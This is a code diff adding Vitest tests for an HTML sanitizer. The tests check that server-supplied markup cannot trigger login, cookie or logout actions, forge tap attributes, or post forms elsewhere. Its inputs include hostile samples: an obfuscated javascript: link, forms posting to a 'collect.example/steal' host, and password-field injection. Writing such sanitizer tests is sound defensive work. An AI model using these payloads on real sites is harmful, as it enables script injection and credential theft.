@@ -1,9 +1,7 @@
-// @vitest-environment jsdom
-// The sanitizer runs on jsdom: happy-dom's parser differs from browsers' where DOMPurify relies on it.
 import { describe, expect, it, vi } from 'vitest';
 import { bindTapActions } from './actions';
 import { html, setHtml, tap } from './markup';
-import { sanitizeHtml } from './sanitize';
+import { sanitizeHtml, sanitized } from './sanitize';
 
 function insert(markup: string): HTMLElement {
   const host = document.createElement('div');
@@ -24,6 +22,11 @@ describe('service markup', () => {
     expect(host.querySelector('p')?.textContent).toBe('สวัสดี');
   });
 
+  it('keeps links within the client as they stand, for the views to open', () => {
+    const host = insert('<a href="#">a</a><a href="view-extra5.html">b</a><a href=" java&#x09;script:alert(1)">c</a><a href="//elsewhere.example/x">d</a>');
+    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['#', 'view-extra5.html', null, 'http://elsewhere.example/x']);
+  });
+
   it('keeps http(s), tel: and mailto: links and relative pictures', () => {
     const host = insert('<a href="https://shop.example/x">a</a><a href="tel:021234567">b</a><img src="/cdn/files/p/1.jpg">');
     const links = [...host.querySelectorAll('a')].map((a) => a.getAttribute('href'));
@@ -40,6 +43,63 @@ describe('service markup', () => {
     expect(JSON.parse(ok?.getAttribute('data-args') ?? '')).toEqual(['Saved', 'ok', 5000]);
     expect(host.querySelector('#bad')?.hasAttribute('data-tap')).toBe(false);
     expect(host.innerHTML).not.toContain('onclick');
+  });
+});
+
+describe('service markup may not act for the user', () => {
+  it('names only the operations service markup may name: a refused call is dropped and logged', () => {
+    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
+    const host = insert(
+      `<a id="in" onclick="RevAza.login('x', 'pw')">in</a><a id="cookies" onclick="RevAza.SetCookie('token', 'x')">c</a>` +
+        `<a id="out" onclick="RevAza.logout()">out</a><a id="ok" onclick="RevAza.viewproduct('12')">ok</a>`,
+    );
+    expect([...host.querySelectorAll('a')].map((a) => [a.id, a.getAttribute('data-tap')])).toEqual([
+      ['in', null],
+      ['cookies', null],
+      ['out', null],
+      ['ok', 'viewproduct'],
+    ]);
+    expect(warn.mock.calls.map((call) => call[1])).toEqual(['login', 'SetCookie', 'logout']);
+  });
+
+  it('drops every data- attribute the service wrote; the only tap actions are those made from the handler grammar', () => {
+    const host = insert(
+      '<a id="raw-tap" data-tap="logout" data-args="[]">x</a><a id="raw-link" data-tap-this data-template="login" data-view="view-member">y</a>' +
+        '<a id="raw-popup" class="popup-open" data-popup=".popup-forgot">z</a><div class="page" data-page="login"><p data-card-picture="/a.jpg">p</p></div>',
+    );
+    expect(host.innerHTML).not.toContain('data-');
+    expect(host.querySelector('#raw-popup')?.className).toBe('popup-open');
+  });
+
+  it('keeps the popup of an opening control only for a popup service markup may open', () => {
+    const host = insert('<a id="review" class="popup-open" data-popup=".popup-writereview">r</a><a id="deep" data-popup=".popup-writereview">d</a>');
+    expect(host.querySelector('#review')?.getAttribute('data-popup')).toBe('.popup-writereview');
+    expect(host.querySelector('#deep')?.hasAttribute('data-popup')).toBe(false);
+  });
+
+  it('drops forms that post anywhere but the tenant\'s hosts, and every password field', () => {
+    const host = insert(
+      '<form id="foreign" action="https://collect.example/steal"><input name="u"><button>ส่ง</button></form>' +
+        '<form id="script" action="javascript:alert(1)"><input name="u"></form>' +
+        '<form id="own" action="/api/SaveForm" data-action="Loadye-demo.php"><input name="qty"><input type="PASSWORD" name="p"><button formaction="https://collect.example/">x</button></form>' +
+        '<form id="loader" data-action="login"><input name="memo" autocomplete="current-password"></form>' +
+        '<input id="loose" type="password" name="pw">',
+    );
+    expect([...host.querySelectorAll('form')].map((form) => form.id)).toEqual(['own', 'loader']);
+    expect(host.querySelector('[type="password" i]')).toBeNull();
+    expect(host.querySelector('#own')?.getAttribute('data-action')).toBe('Loadye-demo.php');
+    expect(host.querySelector('#own button')?.hasAttribute('formaction')).toBe(false);
+    expect(host.querySelector('#loader')?.hasAttribute('data-action')).toBe(false);
+    expect(host.querySelector('[name="memo"]')?.hasAttribute('autocomplete')).toBe(false);
+  });
+
+  it('keeps the page name of a whole service page, and only of its top-level page', async () => {
+    const markup = '<div class="page" data-page="menu-Loadye-3"><div class="page" data-page="login">x</div></div>';
+    const host = document.createElement('div');
+    setHtml(host, await sanitized(markup, { page: true }));
+    expect([...host.querySelectorAll('.page')].map((page) => page.getAttribute('data-page'))).toEqual(['menu-Loadye-3', null]);
+    setHtml(host, await sanitized(markup));
+    expect(host.querySelector('[data-page]')).toBeNull();
   });
 });
 
